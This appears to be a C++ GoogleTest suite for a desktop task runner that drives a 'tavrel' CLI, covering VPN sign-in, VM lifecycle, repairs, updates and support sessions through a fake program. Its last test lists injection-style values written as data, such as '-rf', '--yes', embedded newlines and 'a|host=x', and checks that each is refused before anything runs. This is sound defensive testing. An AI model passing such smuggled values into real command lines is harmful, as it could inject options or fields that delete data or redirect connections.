  f.fake.answer("dev web --doctor", result_line(true, 0, {{"checks", {{{"ok", true}, {"fix", {{"action", "release_leftovers"}}}}}}}));
  // The doctor's answer is returned with ran false, and no fix command is run.
  EXPECT_EQ(run_dev_fix(TaskCall{f.cli, &f.host}, "web", "release_leftovers").value(),
            json({{"action", "release_leftovers"}, {"doctor", {{"checks", {{{"ok", true}, {"fix", {{"action", "release_leftovers"}}}}}}}}, {"ran", false}}));
  const TaskCall call{f.cli, &f.host};
  // The program itself reports success, yet two services carry an error, and that is enough for
  // the release to fail. One of them has no name.
  f.fake.answer("dev web --target site --release",
                result_line(true, 0, {{"services", {{{"service", "api"}, {"error", "busy"}}, {{"error", "x"}}}}}));
  EXPECT_EQ(run_fix_command(call, {"tavrel", "dev", "web", "--target", "site", "--release"}).error(),
            "the site could not be put back completely: try again in a moment");
  // The log names the service that was left; the row without a name adds nothing to the line.
  EXPECT_EQ(recent_log_lines().back(), "dev fix release left api");
  // A program that cannot be found and one that ends with an error have different messages. The
  // system's own false and true give the exit codes 1 and 0 for the next two checks.
  EXPECT_EQ(run_fix_command(call, {"Tavrel-no-such-installer"}).error(), "the installer could not be started on this PC");
  EXPECT_EQ(run_fix_command(call, {"false"}).error(), "the installation did not finish: check again, or try again later");
  EXPECT_TRUE(run_fix_command(call, {"true"}));
}

// The kinds, over the fake program.

struct KindCase {
  std::string name;
  TaskKind kind;
  json args = json::object();
  // Pairs of an argument line, without --json, and what the fake prints for it.
  std::vector<std::pair<std::string, std::string>> answers;
  TaskState state;
  // The complete list in the order of the calls; an empty list means that the program must not run
  // at all.
  std::vector<std::string> calls;
  /// Members the result must hold (each compared whole); null: the result is null.
  json result = json::object();
  // The last detail line, checked only if given.
  std::optional<std::string> detail = std::nullopt;
  // The portal address handed to the run.
  std::optional<std::string> fallback = std::nullopt;
  bool opener_fails = false;
  // Checked in each row, so a row that leaves it empty requires that no page was opened.
  std::vector<std::string> opened = {};
  bool partial = false;
};

// Gives each row a fixture of its own and sets it up fully before the run, because the answers,
// the portal and the opener's switch are used while the task runs.
void run_kind_cases(const std::vector<KindCase>& cases) {
  for (const KindCase& c : cases) {
    SCOPED_TRACE(c.name);
    TaskRunFixture f;
    for (const auto& [args, lines] : c.answers) f.fake.answer(args, lines);
    f.portal = c.fallback;
    f.opener_fails = c.opener_fails;
    const Task task = f.run(c.kind, c.args);
    EXPECT_EQ(task_state_name(task.state), task_state_name(c.state));
    EXPECT_EQ(f.calls(), c.calls);
    // A null expectation is strict, while an empty object checks nothing: its loop has no turns.
    if (c.result.is_null()) {
      EXPECT_TRUE(task.result.is_null()) << task.result.dump();
    } else {
      for (const auto& [key, value] : c.result.items()) {
        // A member that is absent reads as "<missing>", so an expected null matches only a member
        // that is present and null.
        EXPECT_EQ(task.result.value(key, json("<missing>")), value) << key << " in " << task.result.dump();
      }
    }
    if (c.detail) {
      ASSERT_FALSE(task.detail.empty());
      EXPECT_EQ(task.detail.back(), *c.detail);
    }
    EXPECT_EQ(f.opened, c.opened);
    EXPECT_EQ(task.partial, c.partial);
    // The clock stood still during the run, so the end carries the fixture's own time.
    EXPECT_EQ(task.ended, f.clock);
  }
}

// Exit code 13 with a page asks for the browser. An https page is opened and the task waits for
// the person; an http one is not opened and the task fails. If the opener fails, a VPN task still
// ends as needs_you, with opened false and the address in the result to be opened by hand.
TEST(ConnectionKinds, EndAsTheirAnswersSay) {
  const std::string page = R"({"url":"https://login.lab/s"})";
  const json browser = {{"needs_browser", true}, {"url", "https://login.lab/s"}};
  // A renewal begins with --wait, and exit code 2, with or without a result line, leads to one
  // more run without it. An answer with renewed false is a failure although the program reported
  // ok. Sign-in reads its page from an action line while the program is still running and prefers
  // the complete address, which already holds the code. Unlike the VPN tasks, it fails if its page
  // cannot be opened, even when the program goes on to succeed.
  run_kind_cases({
      {"exit 13 with an https page: opened", TaskKind::kVpnOn, {}, {{"vpn up", result_line(false, 13, json::parse(page))}},
       TaskState::kNeedsYou, {"vpn up"}, {{"needs_browser", true}, {"url", "https://login.lab/s"}, {"opened", true}},
       std::nullopt, std::nullopt, false, {"https://login.lab/s"}},
      {"exit 13 with an http page: fails, nothing opened", TaskKind::kVpnOn, {},
       {{"vpn up", result_line(false, 13, {{"url", "http://login.lab/s"}})}}, TaskState::kFailed, {"vpn up"}, nullptr,
       "only https addresses are opened"},
      {"exit 13 and the opener fails", TaskKind::kVpnOff, {}, {{"vpn down", result_line(false, 13, json::parse(page))}},
       TaskState::kNeedsYou, {"vpn down"}, {{"opened", false}}, std::nullopt, std::nullopt, true},
      {"renew: exit 2 with a result line runs the plain renewal", TaskKind::kRenew, {},
       {{"netbird renew --wait", result_line(false, 2, nullptr, "no terminal")},
        {"netbird renew", result_line(true, 0, {{"renewed", true}})}},
       TaskState::kDone, {"netbird renew --wait", "netbird renew"}, nullptr},
      {"renew: exit 2 without a result line", TaskKind::kRenew, {},
       {{"netbird renew --wait", "@exit 2"}, {"netbird renew", result_line(true, 0, {{"renewed", true}})}},
       TaskState::kDone, {"netbird renew --wait", "netbird renew"}, nullptr},
      {"renew refused by the VPN client", TaskKind::kRenew, {},
       {{"netbird renew --wait", result_line(true, 0, {{"renewed", false}})}}, TaskState::kFailed,
       {"netbird renew --wait"}, nullptr, "NetBird did not renew the VPN login. Please try again."},
      {"sign in", TaskKind::kSignIn, {}, {{"login", result_line(true, 0, {{"username", "ann"}})}}, TaskState::kDone,
       {"login"}, nullptr},
      {"sign in opens the complete device page", TaskKind::kSignIn, {},
       {{"login", R"({"type":"action","data":{"verification_uri":"https://login.lab/d","verification_uri_complete":"https://login.lab/d?c=1"}})"
                  "\n" + result_line(true, 0, {{"username", "ann"}})}},
       TaskState::kDone, {"login"}, nullptr, std::nullopt, std::nullopt, false, {"https://login.lab/d?c=1"}},
      {"sign in whose page does not open fails with the reason", TaskKind::kSignIn, {},
       {{"login", R"({"type":"action","data":{"verification_uri":"https://login.lab/d"}})"
                  "\n" + result_line(true, 0, {{"username", "ann"}})}},
       TaskState::kFailed, {"login"}, nullptr, "no browser", std::nullopt, true},
      {"sign in with an http page fails", TaskKind::kSignIn, {},
       {{"login", R"({"type":"action","data":{"verification_uri":"http://login.lab/d"}})"
                  "\n" + result_line(true, 0, {{"username", "ann"}})}},
       TaskState::kFailed, {"login"}, nullptr, "only https addresses are opened"},
      {"support close keeps the whole outcome", TaskKind::kSupportClose, {},
       {{"support close", result_line(true, 0, {{"state", "closed"}, {"id", "s-1"}})}}, TaskState::kDone,
       {"support close"}, {{"state", "closed"}, {"id", "s-1"}, {"session_closed", nullptr}}},
  });
}

// A repair runs connect, then the doctor with --fix, then the doctor once more to see what is
// left. The list of VMs is asked for only when the site's check is among the failures.
TEST(ConnectionKinds, RepairAddsTheRowsThatNeedThePerson) {
  const std::string connected = result_line(true, 0, {{"steps", {{{"name", "vpn"}, {"state", "ok"}, {"message", nullptr}}}}});
  // A failed doctor run still carries its checks, and the repair reads them in spite of exit code
  // 1.
  const std::string site_fails =
      result_line(false, 1, {{"checks", {{{"id", "site"}, {"state", "fail"}, {"fix", {{"commands", {"tavrel vm up"}}}}}}}});
  const json vpn_row = {{"name", "vpn"}, {"state", "ok"}, {"message", nullptr}};
  // With two running VMs the repair cannot tell which one the site belongs to and adds a
  // site_choice row for the person. If the first running VM's name is not a text, no row is added.
  // A check that the fix run was meant to mend but still reports as failed becomes a needs_you row
  // with its summary, even when the last doctor run lists nothing. A fix run that exits without a
  // result does not end the repair.
  run_kind_cases({
      {"two running VMs: the person chooses", TaskKind::kRepair, {},
       {{"connect --no-workspace", connected}, {"doctor --fix --no-workspace", result_line(true, 0, json::object())},
        {"doctor --no-workspace", site_fails},
        {"vm list", result_line(true, 0, {{"vms", {{{"name", "a"}, {"running", true}}, {{"name", "b"}, {"running", true}}}}})}},
       TaskState::kNeedsYou, {"connect --no-workspace", "doctor --fix --no-workspace", "doctor --no-workspace", "vm list"},
       {{"ok", false}, {"steps", {vpn_row, {{"name", "site_choice"}, {"state", "needs_you"}}}}}},
      {"the first running VM without a name: nothing to repair, even beside another", TaskKind::kRepair, {},
       {{"connect --no-workspace", connected}, {"doctor --fix --no-workspace", result_line(true, 0, json::object())},
        {"doctor --no-workspace", site_fails},
        {"vm list", result_line(true, 0, {{"vms", {{{"name", 7}, {"running", true}}, {{"name", "b"}, {"running", true}}}}})}},
       TaskState::kDone, {"connect --no-workspace", "doctor --fix --no-workspace", "doctor --no-workspace", "vm list"},
       {{"ok", true}, {"steps", {vpn_row}}}},
      {"a check the fix run mends still fails after it: needs_you, not fixed", TaskKind::kRepair, {},
       {{"connect --no-workspace", connected},
        {"doctor --fix --no-workspace",
         result_line(true, 0, {{"fixed", {{{"name", "dns"}, {"message", "reset"}}}},
                               {"checks", {{{"id", "clock"}, {"state", "fail"}, {"summary", "clock is off"},
                                            {"fix", {{"command", "tavrel doctor --fix"}}}}}}})},
        {"doctor --no-workspace", result_line(true, 0, {{"checks", json::array()}})}},
       TaskState::kNeedsYou, {"connect --no-workspace", "doctor --fix --no-workspace", "doctor --no-workspace"},
       {{"ok", false},
        {"steps", {vpn_row, {{"name", "dns"}, {"state", "fixed"}, {"message", "reset"}},
                   {{"name", "clock"}, {"state", "needs_you"}, {"message", "clock is off"}}}}}},
      {"nothing left: done", TaskKind::kRepair, {},
       {{"connect --no-workspace", connected}, {"doctor --fix --no-workspace", "@exit 1"},
        {"doctor --no-workspace", result_line(true, 0, {{"checks", json::array()}})}},
       TaskState::kDone, {"connect --no-workspace", "doctor --fix --no-workspace", "doctor --no-workspace"},
       {{"ok", true}, {"steps", {vpn_row}}}},
  });
}

// Setup is run plainly first. Just when that fails and the portal address begins with https does a
// second run follow, with --from.
TEST(SetupAndUpdate, SetupFallsBackOnlyToAnHttpsAddress) {
  const std::string unknown = result_line(false, 2, {{"admin", {{{"id", "hv"}, {"reason", "needs Hyper-V"}, {"done", true}}}}},
                                          "the lab is not known");
  // After the second run the result is that run's own, so admin is null although the first run had
  // listed a row. Without a second run the first answer's admin rows and error are what the person
  // sees.
  run_kind_cases({
      {"https fallback: setup --from", TaskKind::kSetup, {},
       {{"setup", unknown}, {"setup --from https://lab.example", result_line(true, 0, {{"commands", {"x"}}})}},
       TaskState::kDone, {"setup", "setup --from https://lab.example"},
       {{"ok", true}, {"admin", nullptr}, {"commands", {"x"}}}, std::nullopt, "https://lab.example"},
      {"http fallback: one run, needs the person", TaskKind::kSetup, {}, {{"setup", unknown}}, TaskState::kNeedsYou,
       {"setup"}, {{"ok", false}, {"admin", {{{"id", "hv"}, {"reason", "needs Hyper-V"}, {"done", true}}}}},
       "the lab is not known", "http://lab.example"},
      {"update", TaskKind::kUpdate, {}, {{"update", result_line(true, 0, {{"version", "2"}})}}, TaskState::kDone,
       {"update"}, nullptr},
  });
}

TEST(SetupAndUpdate, UpdateForgetsTheVersionEvenWhenStopped) {
  TaskRunFixture f;
  // A version remembered from before the update. An update may replace the program, so the
  // remembered answer must not outlive it.
  f.cli.version_cache->answer = "1.0";
  // Set before the run begins, the earliest a stop can come; the cache has to be emptied on this
  // path as well.
  f.stop->store(true);
  const Task task = f.run(TaskKind::kUpdate);
  EXPECT_EQ(task.state, TaskState::kStopped);
  EXPECT_FALSE(f.cli.version_cache->answer);
}

// A first vm up that reports no_network makes the runner update the network component and then try
// vm up once more.
TEST(VmKinds, CreateMakesTheNetworkAndRefusesForMemory) {
  // Used under the plain key it answers each vm up the same way; under the numbered key it answers
  // the first one and the second succeeds.
  const std::string no_network = result_line(false, 1, {{"state", "no_network"}}, "no network");
  const std::string up = result_line(true, 0, {{"name", "dev"}, {"site", {{"url", "https://dev.site"}}}});
  const std::vector<std::string> both = {"vm up", "components update hostonly-network", "vm up"};
  // A memory of 8.5 is not a whole number and adds no option, so the line is a plain vm up; 8 adds
  // --memory 8. If the new network needs a sign-out, the second vm up is not tried. If the network
  // cannot be made, the result keeps the first refusal, no_network, and not the component's own
  // error. A refusal for memory puts the program's whole data under the member memory.
  run_kind_cases({
      {"network made, second vm up", TaskKind::kVmCreate, {{"memory_gib", 8.5}},
       {{"vm up.1", no_network}, {"vm up.2", up}, {"components update hostonly-network", result_line(true, 0, json::object())}},
       TaskState::kDone, both, {{"name", "dev"}, {"memory", nullptr}}},
      {"network made, sign-out asked", TaskKind::kVmCreate, {},
       {{"vm up", no_network},
        {"components update hostonly-network", result_line(true, 0, {{"sign_out", true}, {"reboot", false}})}},
       TaskState::kNeedsYou, {"vm up", "components update hostonly-network"},
       {{"sign_out", true}, {"reboot", false}, {"error", "no network"}}, "no network"},
      {"network not made", TaskKind::kVmCreate, {},
       {{"vm up", no_network}, {"components update hostonly-network", result_line(false, 1, json::object(), "denied")}},
       TaskState::kNeedsYou, {"vm up", "components update hostonly-network"},
       {{"state", "no_network"}, {"error", "no network"}}},
      {"memory refusal", TaskKind::kVmCreate, {{"memory_gib", 8}},
       {{"vm up --memory 8", result_line(false, 1, {{"reason", "memory"}, {"free_gib", 4}}, "not enough memory")}},
       TaskState::kNeedsYou, {"vm up --memory 8"}, {{"memory", {{"reason", "memory"}, {"free_gib", 4}}}}},
  });
}

// A refusal that the person can do something about ends as needs_you with its state, and one that
// names nothing known ends as failed with just the error's text.
TEST(VmKinds, StartRefusalsThePageCanActOn) {
  // One refused answer to the start line, with the data to be judged. The rows differ only in that
  // data.
  auto refused = [](json data) { return std::vector<std::pair<std::string, std::string>>{{"vm up --name dev", result_line(false, 1, data, "refused")}}; };
  const json args = {{"name", "dev"}};
  // A sign_out of true counts under whatever state the program gives, and the result's state is
  // then added_sign_out, not the "other" of the answer. A restart stops the VM before the start. A
  // removal with its image is two calls, and the result joins the first one's removed with the
  // second one's freed_bytes.
  run_kind_cases({
      {"not booting, no reboot_pending", TaskKind::kVmStart, args, refused({{"state", "vm_not_booting"}}),
       TaskState::kNeedsYou, {"vm up --name dev"}, {{"state", "vm_not_booting"}, {"reboot_pending", nullptr}}},
      {"not a member", TaskKind::kVmStart, args, refused({{"state", "not_member"}}), TaskState::kNeedsYou,
       {"vm up --name dev"}, {{"state", "not_member"}, {"error", "refused"}}},
      {"sign_out true under another state", TaskKind::kVmStart, args, refused({{"state", "other"}, {"sign_out", true}}),
       TaskState::kNeedsYou, {"vm up --name dev"}, {{"state", "added_sign_out"}, {"sign_out", true}}},
      {"reboot", TaskKind::kVmStart, args, refused({{"reboot", true}}), TaskState::kNeedsYou, {"vm up --name dev"},
       {{"reboot", true}}},
      {"anything else fails", TaskKind::kVmStart, args, refused({{"state", "odd"}}), TaskState::kFailed,
       {"vm up --name dev"}, nullptr, "refused"},
      {"restart: stop, then start", TaskKind::kVmStart, {{"name", "dev"}, {"restart", true}},
       {{"vm stop dev", result_line(true, 0, {{"name", "dev"}})}, {"vm up --name dev", result_line(true, 0, {{"name", "dev"}})}},
       TaskState::kDone, {"vm stop dev", "vm up --name dev"}, {{"name", "dev"}}},
      {"remove with the image", TaskKind::kVmRemove, {{"name", "dev"}, {"image", true}},
       {{"vm rm dev", result_line(true, 0, {{"removed", true}})}, {"vm prune", result_line(true, 0, {{"freed_bytes", 9}})}},
       TaskState::kDone, {"vm rm dev", "vm prune"}, {{"name", "dev"}, {"removed", true}, {"freed_bytes", 9}}},
  });
}

TEST(VmKinds, UpdateFailuresAreBracketedOnce) {
  // Four rows for one text. The first gives "a: disk full", the second has no application and is
  // shown as "?", the third is left out because its reason only repeats the error, and the fourth
  // succeeded, which makes the failure partial.
  const json data = {{"updated", {{{"app", "a"}, {"outcome", "failed"}, {"reason", "disk full"}},
                                  {{"outcome", "failed"}, {"reason", "timed out"}},
                                  {{"app", "c"}, {"outcome", "failed"}, {"reason", "update failed"}},
                                  {{"app", "d"}, {"outcome", "updated"}}}},
                     {"failed", {"a", "c"}}};
  // Choices alone name nothing to update, so that row is refused before even the choice is stored.
  // With something to update, the choice is stored by vm config set first, so that the update
  // already finds it. The choices are written with json::array, because a plain brace list of
  // pairs would turn into an object. An answer that reports success gives an empty failed list,
  // whatever the program put there.
  run_kind_cases({
      {"failed rows", TaskKind::kVmUpdate, {{"name", "dev"}, {"apps", {"a", "c", "d"}}},
       {{"vm update dev --app a --app c --app d --yes", result_line(false, 1, data, "update failed")}},
       TaskState::kNeedsYou, {"vm update dev --app a --app c --app d --yes"},
       {{"ok", false}, {"error", "update failed [a: disk full; ?: timed out]"}, {"failed", {"a", "c"}}},
       "update failed [a: disk full; ?: timed out]", std::nullopt, false, {}, true},
      {"a refusal without rows fails with the hint", TaskKind::kVmRollback, {{"name", "dev"}},
       {{"vm rollback dev --yes", result_line(false, 1, {{"hint", "no checkpoint"}})}}, TaskState::kFailed,
       {"vm rollback dev --yes"}, nullptr, "no checkpoint"},
      {"nothing chosen", TaskKind::kVmUpdate, {{"name", "dev"}, {"choices", json::array({json::array({"a", "next"})})}}, {}, TaskState::kFailed, {},
       nullptr, "nothing to update"},
      {"choices stored first", TaskKind::kVmUpdate, {{"name", "dev"}, {"all", true}, {"choices", json::array({json::array({"a", "next"})})}},
       {{"vm config set dev --app a=next", result_line(true, 0, json::object())},
        {"vm update dev --all --yes", result_line(true, 0, {{"updated", json::array()}, {"failed", {"x"}}})}},
       TaskState::kDone, {"vm config set dev --app a=next", "vm update dev --all --yes"},
       {{"ok", true}, {"failed", json::array()}}},
  });
}

// The site needs time to come up after the start, so a failed check is repeated before the task
// gives up.
TEST(VmKinds, TheSiteCheckLooksSixTimesTenSecondsApart) {
  TaskRunFixture f;
  f.fake.answer("components update hostonly-network", result_line(true, 0, json::object()));
  f.fake.answer("vm up --name dev", result_line(true, 0, {{"name", "dev"}}));
  // The same failed check each time, without anything to reinstall, so that the task can only look
  // again.
  f.fake.answer("doctor --no-workspace",
                result_line(false, 1, {{"checks", {{{"id", "site"}, {"state", "fail"}, {"summary", "nothing answers on 443"}}}}}));
  const Task task = f.run(TaskKind::kSiteRepair, {{"name", "dev"}});
  EXPECT_EQ(task.state, TaskState::kFailed);
  // The check's own summary tells the person why, not that the time ran out.
  EXPECT_EQ(task.detail.back(), "nothing answers on 443");
  const std::vector<std::string> calls = f.calls();
  EXPECT_EQ(std::count(calls.begin(), calls.end(), "doctor --no-workspace"), 6);
  // Six looks have five gaps. No pause follows the last look, as nothing would come after it.
  EXPECT_EQ(f.pauses, std::vector<std::chrono::seconds>(5, std::chrono::seconds(10)));
}

// The person sees the hint in a window, where a command line to type is of no use; such a hint is
// dropped and the summary stands alone.
TEST(VmKinds, TheSiteChecksHintIsLeftOutWhenItIsACommand) {
  struct Case {
    json next;
    std::string text;
  };
  // The words tavrel, ssh, PowerShell and sudo mark a command in capitals or small letters. The
  // match is on a whole word, so tavrel-agent, which names a service, does not count as one.
  const std::vector<Case> cases = {
      {"Run TAVREL vm up", "down"}, {"ssh admin@vm", "down"}, {"open PowerShell as admin", "down"},
      {"restart the tavrel-agent", "down: restart the tavrel-agent"},
      {"SUDO systemctl", "down"}, {"wait a minute", "down: wait a minute"}, {nullptr, "down"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.next.dump());
    EXPECT_EQ(site_check_text("down", c.next), c.text);
  }
}

// The start's refusal, not_member, does not end this repair: the check that follows names what is
// broken, and reinstalling it is what mends the site.
TEST(VmKinds, RepairReinstallsWhatTheCheckNamesAndChecksAgain) {
  TaskRunFixture f;
  f.fake.answer("components update hostonly-network", result_line(true, 0, json::object()));
  f.fake.answer("vm up --name dev", result_line(false, 1, {{"state", "not_member"}}));
  // The first check lists what to reinstall. The 3 beside "web" is no text and is passed over, so
  // the update line has a single --app.
  f.fake.answer("doctor --no-workspace.1",
                result_line(false, 1, {{"checks", {{{"id", "site"}, {"state", "fail"}, {"summary", "broken"},
                                                    {"args", {{"reinstall", {"web", 3}}}}}}}}));
  // The second check succeeds, and the task ends as done although the start had been refused.
  f.fake.answer("doctor --no-workspace.2",
                result_line(true, 0, {{"checks", {{{"id", "site"}, {"state", "ok"}, {"summary", "fine"}}}}}));
  f.fake.answer("vm update dev --app web --reinstall --yes", result_line(true, 0, {{"updated", json::array()}}));
  const Task task = f.run(TaskKind::kSiteRepair, {{"name", "dev"}});
  EXPECT_EQ(task.state, TaskState::kDone);
  // The order matters: the reinstall depends on the first check's answer, and only a check made
  // after it can tell whether it helped.
  EXPECT_EQ(f.calls(), (std::vector<std::string>{"components update hostonly-network", "vm up --name dev",
                                                 "doctor --no-workspace", "vm update dev --app web --reinstall --yes",
                                                 "doctor --no-workspace"}));
}

// The order of the line is the VM, the files, a --target for each mapping and --yes at the end.
TEST(VmKinds, RestoreBuildsItsLineInOrder) {
  // Without files the task is refused before the program runs. A restore the program refuses with
  // an answer of its own ends as needs_you, and its hint and error both stay in the result. An
  // undo that names no databases goes out without any, and the choice is left to the program.
  run_kind_cases({
      {"files and a mapping", TaskKind::kVmRestore,
       {{"name", "dev"}, {"files", {"/b/a.bak", "/b/b.zip"}}, {"maps", {"/b/b.zip=Sales"}}},
       {{"vm restore dev /b/a.bak /b/b.zip --target /b/b.zip=Sales --yes", result_line(true, 0, {{"ok", true}, {"restored", {"Sales"}}})}},
       TaskState::kDone, {"vm restore dev /b/a.bak /b/b.zip --target /b/b.zip=Sales --yes"}, {{"restored", {"Sales"}}}},
      {"a refusal with a plan keeps its words", TaskKind::kVmRestore, {{"name", "dev"}, {"files", {"/b/a.bak"}}},
       {{"vm restore dev /b/a.bak --yes", result_line(false, 1, {{"ok", false}, {"hint", "free space"}}, "disk full")}},
       TaskState::kNeedsYou, {"vm restore dev /b/a.bak --yes"}, {{"error", "disk full"}, {"hint", "free space"}}},
      {"no files", TaskKind::kVmRestoreRead, {{"name", "dev"}, {"files", json::array()}}, {}, TaskState::kFailed, {},
       nullptr, "choose at least one .bak file"},
      {"undo without databases", TaskKind::kVmRestoreUndo, {{"name", "dev"}},
       {{"vm restore dev --undo --yes", result_line(false, 1, {{"ok", false}, {"undone", json::array()}}, "partly")}},
       TaskState::kNeedsYou, {"vm restore dev --undo --yes"}, {{"ok", false}, {"error", "partly"}}, "partly"},
  });
}

TEST(ComponentsAndSupport, FailuresSayWhichComponents) {
  // The text is built from the failed rows that have an id: "in use: " loses its trailing colon
  // and blank and gives "a: in use". The done row and the row without an id are not mentioned.
  const json results = {{{"id", "a"}, {"outcome", "refused"}, {"message", "in use: "}},
                        {{"id", "b"}, {"outcome", "done"}},
                        {{"outcome", "failed"}, {"message", "no id"}}};
  // The failure's text is the error, the failed components in parentheses and then the next step.
  // Ids that are not a list count as none and become --all. An id may have a colon only after
  // vm-image, and the variant behind it must be a plain name. Minutes are checked as an unsigned
  // number: the largest one appears in the refusal unchanged, while -30 counts as 0. With
  // unlimited set the minutes are not looked at, so 45 is no obstacle.
  run_kind_cases({
      {"one refused, one done", TaskKind::kComponentsUpdate, {{"ids", {"a", "b"}}},
       {{"components update a b", R"({"type":"result","ok":false,"code":1,"error":"some failed","next":"retry","data":)" +
                                      json({{"results", results}}).dump() + "}"}},
       TaskState::kFailed, {"components update a b"}, {{"results", results}},
       "some failed (a: in use) (next: retry)", std::nullopt, false, {}, true},
      {"ids as a text: every component", TaskKind::kComponentsUpdate, {{"ids", "a"}, {"rollback", true}},
       {{"components update --all --rollback", result_line(true, 0, {{"results", json::array()}})}}, TaskState::kDone,
       {"components update --all --rollback"}, {{"results", json::array()}}},
      {"a channel with a capital", TaskKind::kComponentsUpdate, {{"channel", "Beta"}}, {}, TaskState::kFailed, {},
       nullptr, "no Beta channel"},
      // A VM image is a component by the variant it names: the automatic update picks such an id.
      {"an image by its variant", TaskKind::kComponentsUpdate, {{"ids", {"vm-image:ws2025-core"}}},
       {{"components update vm-image:ws2025-core", result_line(true, 0, {{"results", json::array()}})}}, TaskState::kDone,
       {"components update vm-image:ws2025-core"}, {{"results", json::array()}}},
      {"an image without a variant", TaskKind::kComponentsUpdate, {{"ids", {"vm-image:"}}}, {}, TaskState::kFailed, {},
       nullptr, R"("vm-image:" is not a plain name)"},
      {"an image whose variant is an option", TaskKind::kComponentsUpdate, {{"ids", {"vm-image:-x"}}}, {},
       TaskState::kFailed, {}, nullptr, R"("vm-image:-x" is not a plain name)"},
      {"another kind of id with a colon", TaskKind::kComponentsUpdate, {{"ids", {"cli:x"}}}, {}, TaskState::kFailed, {},
       nullptr, R"("cli:x" is not a plain name)"},
      {"45 minutes refused", TaskKind::kSupportOpen, {{"minutes", 45}}, {}, TaskState::kFailed, {}, nullptr,
       "45 minutes is not one of [30, 60, 120]"},
      {"the largest number of minutes refused as given", TaskKind::kSupportOpen,
       {{"minutes", std::numeric_limits<std::uint64_t>::max()}}, {}, TaskState::kFailed, {}, nullptr,
       "18446744073709551615 minutes is not one of [30, 60, 120]"},
      {"negative minutes count as none", TaskKind::kSupportOpen, {{"minutes", -30}}, {}, TaskState::kFailed, {}, nullptr,
       "0 minutes is not one of [30, 60, 120]"},
      {"unlimited ignores the minutes", TaskKind::kSupportOpen, {{"minutes", 45}, {"unlimited", true}},
       {{"support open --unlimited", result_line(true, 0, {{"session", "s-1"}})}}, TaskState::kDone,
       {"support open --unlimited"}, {{"session", "s-1"}, {"connect", nullptr}, {"admin", nullptr}}},
      {"ws_open without how", TaskKind::kWsOpen, {{"name", "box"}}, {}, TaskState::kFailed, {}, nullptr, "how is missing"},
      {"PowerShell waits for the terminal opener", TaskKind::kVmPowershell, {{"name", "dev"}}, {}, TaskState::kFailed, {},
       nullptr, "not available in this build yet"},
      {"database tools wait for their finder", TaskKind::kSiteDbOpen, {{"name", "dev"}, {"database", "Sales"}, {"how", "ssms"}},
       {}, TaskState::kFailed, {}, nullptr, "not available in this build yet"},
  });
}

TEST(ComponentsAndSupport, TheDatabaseBrowsersCodesNeedThePerson) {
  std::vector<KindCase> cases;
  // These three tell the person what to do, such as installing or closing the browser, so the code
  // stays in the result and the task does not count as failed.
  for (const char* code : {"dbdelve_missing", "dbdelve_running", "dbdelve_no_graphics"}) {
    cases.push_back({code, TaskKind::kDbOpen, {}, {{"db open", result_line(false, 1, {{"code", code}}, "cannot open")}},
                     TaskState::kNeedsYou, {"db open"}, {{"code", code}}, "cannot open"});
  }
  // Every other code is a failure the task says in the program's words.
  for (const char* code : {"dbdelve_failed", "dbdelve_no_display"}) {
    // The result is null here, so the program's error text is the one thing the person is told.
    cases.push_back({code, TaskKind::kDbOpen, {}, {{"db open", result_line(false, 1, {{"code", code}}, "it crashed")}},
                     TaskState::kFailed, {"db open"}, nullptr, "it crashed"});
  }
  // On success the code is present as null, not absent.
  cases.push_back({"opened", TaskKind::kDbOpen, {}, {{"db open", result_line(true, 0, {{"opened", true}})}},
                   TaskState::kDone, {"db open"}, {{"code", nullptr}}});
  run_kind_cases(cases);
}

// Every value a page gives that reaches a command line is checked before anything runs.
TEST(HostileValues, AreRefusedBeforeAnyRun) {
  // 1025 characters that are each allowed in a name, so only the length can be the reason for the
  // refusal.
  const std::string long_text(1025, 'a');
  struct Value {
    std::string text;
    std::string name_refusal;
  };
  // A leading dash would be read as an option, and the | and = signs separate fields elsewhere, as
  // in a connection's description.
  const std::vector<Value> values = {
      {"-rf", R"("-rf" is not a plain name)"},
      {"--yes", R"("--yes" is not a plain name)"},
      {"", R"("" is not a plain name)"},
      {long_text, "\"" + long_text + "\" is not a plain name"},
      {"a\nb", R"("a\nb" is not a plain name)"},
      {"a\u0007", R"("a\u{7}" is not a plain name)"},
      {"a|host=x", R"("a|host=x" is not a plain name)"},
      {"x=y=z", R"("x=y=z" is not a plain name)"},
  };
  struct Place {
    std::string name;
    TaskKind kind;
    // Puts the value into one argument of the kind and gives the others valid values, so the
    // refusal can come from this place alone.
    std::function<json(const std::string&)> args;
  };
  const std::vector<Place> places = {
      {"VM of a start", TaskKind::kVmStart, [](const std::string& v) { return json{{"name", v}}; }},
      {"VM of a stop", TaskKind::kVmStop, [](const std::string& v) { return json{{"name", v}}; }},
      {"variant", TaskKind::kVmRemove, [](const std::string& v) { return json{{"name", "dev"}, {"image", true}, {"variant", v}}; }},
      {"application", TaskKind::kVmUpdate, [](const std::string& v) { return json{{"name", "dev"}, {"apps", {v}}}; }},
      {"choice's application", TaskKind::kVmApply, [](const std::string& v) { return json{{"name", "dev"}, {"choices", json::array({json::array({v, "next"})})}}; }},
      {"choice's value", TaskKind::kVmApply, [](const std::string& v) { return json{{"name", "dev"}, {"choices", json::array({json::array({"web", v})})}}; }},
      {"restore undo database", TaskKind::kVmRestoreUndo, [](const std::string& v) { return json{{"name", "dev"}, {"databases", {v}}}; }},
      {"component id", TaskKind::kComponentsUpdate, [](const std::string& v) { return json{{"ids", {v}}}; }},
      {"workspace", TaskKind::kWsStart, [](const std::string& v) { return json{{"name", v}}; }},
      {"VM of a session", TaskKind::kVmRdp, [](const std::string& v) { return json{{"name", v}}; }},
      {"VM of a database copy", TaskKind::kSiteDbCopy,
       [](const std::string& v) { return json{{"name", v}, {"database", "Sales"}, {"string", "odbc"}}; }},
      {"dev fix app", TaskKind::kDevFix, [](const std::string& v) { return json{{"app", v}, {"action", "release_leftovers"}}; }},
  };
  // Twelve places with eight values make 96 runs, each in a fixture of its own.
  for (const Place& place : places) {
    for (const Value& value : values) {
      // Cut to 40 characters, or the long value would fill the output of a failing run.
      SCOPED_TRACE(place.name + " " + json(value.text).dump().substr(0, 40));
      TaskRunFixture f;
      const Task task = f.run(place.kind, place.args(value.text));
      EXPECT_EQ(task.state, TaskState::kFailed);
      ASSERT_FALSE(task.detail.empty());
      EXPECT_EQ(task.detail.back(), value.name_refusal);
      // No call at all, not just no harmful one. A removal with its image runs two commands, and a
      // bad variant, which matters for the second, must be found before the first has removed the
      // VM.
      EXPECT_EQ(f.fake.calls(), "");
      EXPECT_TRUE(f.copied.empty());
    }
  }
}

